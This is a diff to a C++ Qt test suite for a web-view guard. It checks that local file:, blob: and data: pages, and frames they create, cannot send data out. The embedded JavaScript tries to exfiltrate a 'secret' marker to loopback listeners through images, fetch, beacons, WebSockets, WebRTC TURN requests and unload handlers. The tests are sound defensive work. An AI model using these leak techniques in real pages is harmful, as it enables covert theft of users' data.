@@ -1,7 +1,9 @@
 // webview_guard_xvfb_test.cpp: what a page may reach, with the real browser module: a
 // page from a file: URL reads no other file and sends nothing to another host, nor
-// by WebSocket, WebRTC or a worker (loopback listeners hear nothing), while an http
-// page still loads, runs script and opens its WebSocket;
+// by WebSocket, WebRTC or a worker (loopback listeners hear nothing), and neither does
+// any page it reaches by itself (a blob: page it made), a data: page, or a frame it
+// makes in whatever way; while an http page, also one the server loads after a local
+// page, still loads, runs script and opens its WebSocket;
 // and, run as root, a web view shows why it cannot start while the client goes on.
 #include "functions/webvfixture.h"
 #include "support/childprocess.h"
@@ -15,6 +17,7 @@
 #include <QUrl>
 #include <unistd.h>
 
+void PrintTo(const QString &s, std::ostream *os) { *os << s.toStdString(); }
 namespace {
 
 // A loopback HTTP listener: it answers every request with page and keeps what it got.
@@ -43,6 +46,29 @@ public:
     QByteArray body;
     QByteArray received;
     int connections = 0;
+};
+
+// A loopback UDP listener, as a STUN or TURN server would be: it keeps what it got.
+class UdpListener {
+public:
+    UdpListener()
+    {
+        bound = socket.bind(QHostAddress(QHostAddress::LocalHost), 0);
+        QObject::connect(&socket, &QUdpSocket::readyRead, &socket, [this] {
+            while (socket.hasPendingDatagrams()) {
+                QByteArray d(int(socket.pendingDatagramSize()), '\0');
+                socket.readDatagram(d.data(), d.size());
+                received += d;
+                ++datagrams;
+            }
+        });
+    }
+    quint16 port() const { return socket.localPort(); }
+
+    QUdpSocket socket;
+    bool bound = false;
+    QByteArray received;
+    int datagrams = 0;
 };
 
 class WebviewGuardXvfbTest : public WebvFixture {
@@ -231,6 +257,212 @@ TEST_F(WebviewGuardXvfbTest, HttpPageStillLoadsAndRunsScript)
     prog->doFwebv(webvRecord(92, 5, listener.base() + QStringLiteral("/seite")));
     EXPECT_EQ(waitForTitle(v, QStringLiteral("script ran")), QStringLiteral("script ran"));
     EXPECT_TRUE(listener.received.startsWith("GET /seite")) << listener.received.constData();
+}
+
+// What the sockets script gives where nothing may connect.
+const QString noSockets = QStringLiteral("tried no-ws no-frame-ws no-worker no-rtc no-frame-rtc no-parsed-frame-rtc");
+
+// Every way to send the page's data out: the sockets above, then a picture, a fetch, a
+// beacon and at last a navigation, each to the TCP listener.
+QString reachOutScript(quint16 tcpPort, quint16 udpPort)
+{
+    return socketsScript(tcpPort, udpPort)
+           + QStringLiteral("var out = 'http://127.0.0.1:%1/?data=geheim&via=';"
+                            "new Image().src = out + 'img';"
+                            "try { fetch(out + 'fetch'); } catch (e) {}"
+                            "try { navigator.sendBeacon(out + 'beacon', 'geheim'); } catch (e) {}"
+                            "setTimeout(function () { location.href = out + 'nav'; }, 50);")
+                 .arg(tcpPort);
+}
+
+// The listeners hear nothing at all within a generous wait.
+void expectSilence(Listener &tcp, UdpListener &udp, int ms = 3000)
+{
+    QTest::qWait(ms);
+    EXPECT_EQ(tcp.connections, 0);
+    EXPECT_TRUE(tcp.received.isEmpty()) << tcp.received.constData();
+    EXPECT_EQ(udp.datagrams, 0);
+    EXPECT_TRUE(udp.received.isEmpty()) << udp.received.toHex().constData();
+}
+
+// A local page goes on by itself to a blob: page it made, where the page's own
+// checks would see no file: address: that page still reaches nothing.
+TEST_F(WebviewGuardXvfbTest, BlobPageMadeByAFilePageReachesNothing)
+{
+    Listener listener;
+    UdpListener udp;
+    ASSERT_TRUE(listener.server.isListening());
+    ASSERT_TRUE(udp.bound);
+    Fwebv *v = openView(96);
+    ASSERT_NE(v, nullptr);
+    ASSERT_NE(v->browser(), nullptr);
+    const QUrl url = writePage(
+        QStringLiteral("toblob.html"),
+        QStringLiteral("var html = '<html><head><title>blob</title></head><body><p style=\"font: 32px sans-serif\">"
+                       "blob page</p><iframe></iframe><script>' + document.getElementById('inner').textContent"
+                       " + '</' + 'script></body></html>';"
+                       "location.href = URL.createObjectURL(new Blob([html], {type: 'text/html'}));"),
+        QStringLiteral("<script type=\"text/plain\" id=\"inner\">%1</script>")
+            .arg(reachOutScript(listener.server.serverPort(), udp.port())));
+    prog->doFwebv(webvRecord(96, 5, url.toString()));
+    EXPECT_EQ(waitForTitle(v, noSockets), noSockets);
+    EXPECT_EQ(v->browser()->property("url").toUrl().scheme(), QStringLiteral("blob"));
+    expectSilence(listener, udp);
+    EXPECT_EQ(v->browser()->property("url").toUrl().scheme(), QStringLiteral("blob"));
+}
+
+// The server's own data: page is local content as well. The address field holds
+// 1024 bytes: the page is short.
+TEST_F(WebviewGuardXvfbTest, DataPageReachesNothing)
+{
+    Listener listener;
+    UdpListener udp;
+    ASSERT_TRUE(listener.server.isListening());
+    ASSERT_TRUE(udp.bound);
+    Fwebv *v = openView(97);
+    ASSERT_NE(v, nullptr);
+    ASSERT_NE(v->browser(), nullptr);
+    const QByteArray page =
+        QStringLiteral(
+            "<title>start</title><iframe></iframe><script>var r = [], h = '127.0.0.1:%1', u = '127.0.0.1:%2';"
+            "try { new WebSocket('ws://' + h + '/?data=geheim&via=ws'); r.push('ws'); } catch (e) { r.push('no-ws'); }"
+            "try { var p = new frames[0].RTCPeerConnection({iceServers: [{urls: 'stun:' + u}, {urls: 'turn:' + u"
+            " + '?transport=udp', username: 'geheim', credential: 'geheim'}]}); p.createDataChannel('d');"
+            "p.createOffer().then(function (o) { return p.setLocalDescription(o); }); r.push('rtc');"
+            "} catch (e) { r.push('no-rtc'); }"
+            "new Image().src = 'http://' + h + '/?data=geheim&via=img'; document.title = 'data ' + r.join(' ');"
+            "</script>")
+            .arg(listener.server.serverPort())
+            .arg(udp.port())
+            .toUtf8();
+    const QString url = QStringLiteral("data:text/html;base64,") + QString::fromLatin1(page.toBase64());
+    ASSERT_LT(url.size(), 1024);
+    prog->doFwebv(webvRecord(97, 5, url));
+    EXPECT_EQ(waitForTitle(v, QStringLiteral("data no-ws no-rtc")), QStringLiteral("data no-ws no-rtc"));
+    expectSilence(listener, udp);
+}
+
+// A frame made by each kind of DOM call, its window taken at once by index (as no
+// getter of the element could see) and asked for WebRTC towards a TURN server with a
+// user name of the page's choosing, and for a WebSocket.
+const char *const frameWays[] = {"replaceChildren", "after", "shadow", "adjacent", "outerHTML", "range",
+                                 "onload", "nested", "write"};
+
+QString framesScript(quint16 tcpPort, quint16 udpPort)
+{
+    return QStringLiteral(
+               "var r = [];"
+               "var reach = function (w, name) {"
+               "  try { var pc = new w.RTCPeerConnection({iceServers: [{urls: 'turn:127.0.0.1:%2?transport=udp',"
+               "      username: 'geheim-' + name, credential: 'geheim'}, {urls: 'stun:127.0.0.1:%2'}]});"
+               "    pc.createDataChannel('d'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });"
+               "    r.push(name); } catch (e) { r.push('no-' + name); }"
+               "  try { new w.WebSocket('ws://127.0.0.1:%1/websocket?data=geheim&via=' + name); r.push(name + '-ws'); }"
+               "  catch (e) { r.push('no-' + name + '-ws'); } };"
+               "var last = function () { return frames[frames.length - 1]; };"
+               "var box = function () { var d = document.createElement('div'); document.body.appendChild(d); return d; };"
+               "var frame = function () { return document.createElement('iframe'); };"
+               "box().replaceChildren(frame()); reach(last(), 'replaceChildren');"
+               "var t = document.createTextNode('x'); box().appendChild(t); t.after(frame());"
+               "reach(window[frames.length - 1], 'after');"
+               "box().attachShadow({mode: 'closed'}).innerHTML = '<iframe></iframe>'; reach(last(), 'shadow');"
+               "box().insertAdjacentHTML('beforeend', '<iframe></iframe>'); reach(last(), 'adjacent');"
+               "box().outerHTML = '<div><iframe></iframe></div>'; reach(last(), 'outerHTML');"
+               "var range = document.createRange(); range.selectNodeContents(box()); range.insertNode(frame());"
+               "reach(last(), 'range');"
+               "var f = frame(); f.onload = function () { reach(last(), 'onload'); }; box().appendChild(f);"
+               "box().appendChild(frame()); var inner = last();"
+               "inner.document.body.replaceChildren(inner.document.createElement('iframe')); reach(inner[0], 'nested');"
+               "document.write('<iframe></iframe><script>reach(frames[frames.length - 1], \"write\");"
+               "document.title = \"frames \" + r.join(\" \");<' + '/script>');")
+        .arg(tcpPort)
+        .arg(udpPort);
+}
+
+QString framesTitle(bool reached)
+{
+    QStringList parts{QStringLiteral("frames")};
+    for (const char *way : frameWays) {
+        const QString name = QLatin1String(way);
+        parts << (reached ? name : QStringLiteral("no-") + name) << (reached ? name + QStringLiteral("-ws") : QStringLiteral("no-") + name + QStringLiteral("-ws"));
+    }
+    return parts.join(QLatin1Char(' '));
+}
+
+TEST_F(WebviewGuardXvfbTest, FramesMadeInAnyWayReachNothing)
+{
+    Listener listener;
+    UdpListener udp;
+    ASSERT_TRUE(listener.server.isListening());
+    ASSERT_TRUE(udp.bound);
+    Fwebv *v = openView(98);
+    ASSERT_NE(v, nullptr);
+    ASSERT_NE(v->browser(), nullptr);
+    const QUrl url = writePage(QStringLiteral("frames.html"), framesScript(listener.server.serverPort(), udp.port()));
+    prog->doFwebv(webvRecord(98, 5, url.toString()));
+    EXPECT_EQ(waitForTitle(v, framesTitle(false)), framesTitle(false));
+    expectSilence(listener, udp);
+}
+
+// The same frames on a page from a web server keep WebRTC: the TURN request with the
+// page's user name arrives, so the silence above is the guard's doing.
+TEST_F(WebviewGuardXvfbTest, FramesOfAnHttpPageKeepWebRtc)
+{
+    Listener listener;
+    UdpListener udp;
+    ASSERT_TRUE(listener.server.isListening());
+    ASSERT_TRUE(udp.bound);
+    listener.body = QStringLiteral("<html><head><title>start</title></head><body><script>%1</script></body></html>")
+                        .arg(framesScript(listener.server.serverPort(), udp.port()))
+                        .toUtf8();
+    Fwebv *v = openView(99);
+    ASSERT_NE(v, nullptr);
+    ASSERT_NE(v->browser(), nullptr);
+    prog->doFwebv(webvRecord(99, 5, listener.base() + QStringLiteral("/frames")));
+    EXPECT_EQ(waitForTitle(v, framesTitle(true)), framesTitle(true));
+    EXPECT_TRUE(udp.datagrams > 0 || QTest::qWaitFor([&] { return udp.datagrams > 0; }, 30000));
+}
+
+// Only an address of the server's own ends the local state: the file page's last
+// words (a beacon as it goes, pictures on a timer) stay unheard, while the server's
+// http page that follows in the same view runs its script and opens its sockets.
+TEST_F(WebviewGuardXvfbTest, ServerAddressEndsTheLocalState)
+{
+    Listener listener;
+    UdpListener udp;
+    ASSERT_TRUE(listener.server.isListening());
+    ASSERT_TRUE(udp.bound);
+    Fwebv *v = openView(100);
+    ASSERT_NE(v, nullptr);
+    ASSERT_NE(v->browser(), nullptr);
+    const QString out = listener.base() + QStringLiteral("/?data=geheim&via=");
+    const QUrl url = writePage(QStringLiteral("leaving.html"),
+                               QStringLiteral("var send = function (via) {"
+                                              "  try { navigator.sendBeacon('%1' + via, 'geheim'); } catch (e) {}"
+                                              "  new Image().src = '%1' + via + '-img'; };"
+                                              "addEventListener('pagehide', function () { send('pagehide'); });"
+                                              "addEventListener('unload', function () { send('unload'); });"
+                                              "setInterval(function () { send('interval'); }, 20);"
+                                              "document.title = 'local';")
+                                   .arg(out));
+    prog->doFwebv(webvRecord(100, 5, url.toString()));
+    ASSERT_EQ(waitForTitle(v, QStringLiteral("local")), QStringLiteral("local"));
+    QTest::qWait(300);
+    EXPECT_TRUE(listener.received.isEmpty()) << listener.received.constData();
+    listener.body = QStringLiteral("<html><head><title>start</title></head><body><iframe></iframe>"
+                                   "<script>%1</script></body></html>")
+                        .arg(socketsScript(listener.server.serverPort(), udp.port()))
+                        .toUtf8();
+    prog->doFwebv(webvRecord(100, 5, listener.base() + QStringLiteral("/seite")));
+    const QString reached = QStringLiteral("tried ws frame-ws worker rtc frame-rtc parsed-frame-rtc");
+    EXPECT_EQ(waitForTitle(v, reached), reached);
+    EXPECT_TRUE(QTest::qWaitFor([&] { return listener.received.contains("GET /websocket?data=geheim&via=page"); }, 30000))
+        << listener.received.constData();
+    QTest::qWait(1000);
+    EXPECT_TRUE(listener.received.startsWith("GET /seite")) << listener.received.constData();
+    EXPECT_FALSE(listener.received.contains("via=pagehide")) << listener.received.constData();
+    EXPECT_FALSE(listener.received.contains("via=unload")) << listener.received.constData();
+    EXPECT_FALSE(listener.received.contains("via=interval")) << listener.received.constData();
 }
 
 // Run as root without the engine's sandbox turned off, as a user would start the
